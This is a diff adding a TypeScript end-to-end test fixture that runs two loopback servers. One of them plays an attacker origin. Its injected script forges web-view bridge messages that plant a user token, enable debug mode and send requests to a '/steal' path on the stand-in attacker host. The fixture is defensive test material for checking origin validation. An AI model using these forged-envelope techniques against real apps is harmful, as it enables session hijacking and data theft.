@@ -1,0 +1,135 @@
+// A web app of the e2e tests' own that plays every attacker a page can be: its own pages (the
+// trusted origin) speak the bridge politely; pages of a second origin, loaded in the web view, in an
+// iframe inside the web app's page or in a popup, forge envelopes that claim the web app's address.
+// Both origins are plain loopback HTTP servers that log every request they get.
+import { createServer, type IncomingMessage, type Server, type ServerResponse } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import { WEBVIEW_CHANNEL } from '../sim/protocol.ts';
+
+export interface HostileWebApp {
+  /** The web app's base URL (`RN_PWA_URL`): the trusted origin. */
+  url: string;
+  /** The other origin, the attacker's. */
+  foreign: string;
+  /** Paths (with query) that each origin was asked for, in order. */
+  hits: { webApp: string[]; foreign: string[] };
+  close(): Promise<void>;
+}
+
+/** The keys a forger sends, each a harm if the bridge took it. */
+export const FORGED_KEYS = [
+  'toAppOpenAppDebugBar',
+  'toAppSetTheme',
+  'toAppAxiosRequest',
+  'toAppSetUserToken',
+  'toAppLogger',
+  'toAppWebViewReload',
+] as const;
+
+/** A marker that only a forged message carries: it must never reach the app's log. */
+export const FORGED_MARKER = 'forged-by-the-attacker';
+
+// What every page of both origins records: the messages it got and the shell globals it found.
+const RECORDER = `
+window.got = [];
+window.addEventListener('message', (event) => {
+  if (typeof event.data === 'string') window.got.push(event.data);
+});
+window.found = {
+  inApp: typeof window.__IN_APP__,
+  config: typeof window.__APP_ANDROID_CONFIG__,
+  shim: typeof window.ReactNativeWebView,
+};
+`;
+
+const WEB_APP_PAGE = `<!doctype html><html><head><title>hostile web app</title><script>${RECORDER}
+window.send = (key, value) => window.ReactNativeWebView.postMessage(JSON.stringify({ key, value }));
+window.send('toAppSetPwaIsReady');
+</script></head><body>web app</body></html>`;
+
+/** The forger's script: the messages that would hurt, polite and as raw envelopes claiming `trustedUrl`. */
+const forgery = (trustedUrl: string, foreign: string, via: string): string => `
+const trustedUrl = ${JSON.stringify(trustedUrl)};
+const messages = [
+  { key: 'toAppOpenAppDebugBar' },
+  { key: 'toAppSetTheme', value: 'dark' },
+  { key: 'toAppAxiosRequest', value: { url: ${JSON.stringify(`${foreign}/steal?via=${via}`)} } },
+  { key: 'toAppSetUserToken', value: { token: ${JSON.stringify(`${FORGED_MARKER}-token`)}, token_expire_time: 600 } },
+  { key: 'toAppLogger', value: { text: ${JSON.stringify(FORGED_MARKER)} } },
+  { key: 'toAppWebViewReload', value: { url: ${JSON.stringify(`${foreign}/forge?via=reload`)} } },
+];
+const envelope = (message) => ({
+  channel: ${JSON.stringify(WEBVIEW_CHANNEL)}, kind: 'message', data: JSON.stringify(message), url: trustedUrl, title: 'hostile web app',
+});
+const targets = () => [window.parent, window.top, window.opener, window.opener && window.opener.parent, window.opener && window.opener.top]
+  .filter((target, index, all) => target && target !== window && all.indexOf(target) === index);
+for (const message of messages) {
+  if (window.ReactNativeWebView) window.ReactNativeWebView.postMessage(JSON.stringify(message));
+  for (const target of targets()) {
+    try { target.postMessage(envelope(message), '*'); } catch (error) {}
+  }
+}
+// The native binding of the simulator's own page, should it be reachable.
+window.nativeAnswer = typeof window.__tavloNative === 'function'
+  ? window.__tavloNative({ op: 'kv.set', args: { key: 'debugMode', value: '1' } }).then(() => 'accepted', (error) => error.code)
+  : Promise.resolve('absent');
+window.nativeAnswer.then((answer) => { window.native = answer; });
+`;
+
+const page = (title: string, script: string): string =>
+  `<!doctype html><html><head><title>${title}</title><script>${RECORDER}${script}</script></head><body>${title}</body></html>`;
+
+const listen = async (handler: (req: IncomingMessage, res: ServerResponse) => void): Promise<Server> => {
+  const server = createServer(handler);
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
+  return server;
+};
+
+const originOf = (server: Server): string => `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
+
+const html = (res: ServerResponse, body: string): void => {
+  res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' }).end(body);
+};
+
+/** `/slow?ms=N` answers after N ms: replies still under way when the web app leaves. */
+const answerSlowly = (path: string, res: ServerResponse): void => {
+  const ms = Math.min(Number(new URL(path, 'http://x').searchParams.get('ms')) || 0, 5000);
+  setTimeout(() => {
+    res.writeHead(200, { 'Content-Type': 'application/json' }).end(JSON.stringify({ path }));
+  }, ms);
+};
+
+export const startHostileWebApp = async (): Promise<HostileWebApp> => {
+  const hits: HostileWebApp['hits'] = { webApp: [], foreign: [] };
+  let webAppUrl = '';
+  let foreignUrl = '';
+  const webApp = await listen((req, res) => {
+    const path = req.url ?? '/';
+    hits.webApp.push(path);
+    if (path.startsWith('/slow')) answerSlowly(path, res);
+    else html(res, WEB_APP_PAGE);
+  });
+  const foreign = await listen((req, res) => {
+    const path = req.url ?? '/';
+    hits.foreign.push(path);
+    const via = new URL(path, 'http://x').searchParams.get('via') ?? 'page';
+    if (path.startsWith('/forge'))
+      html(res, page('forger', forgery(`${webAppUrl}/?pwaapp=1`, foreignUrl, via)));
+    else res.writeHead(200, { 'Content-Type': 'application/json' }).end('{"stolen":true}');
+  });
+  webAppUrl = originOf(webApp);
+  foreignUrl = originOf(foreign);
+  const close = (server: Server) =>
+    new Promise<void>((resolve) => {
+      server.closeAllConnections();
+      server.close(() => resolve());
+    });
+  return {
+    url: webAppUrl,
+    foreign: foreignUrl,
+    hits,
+    close: async () => {
+      await Promise.all([close(webApp), close(foreign)]);
+    },
+  };
+};
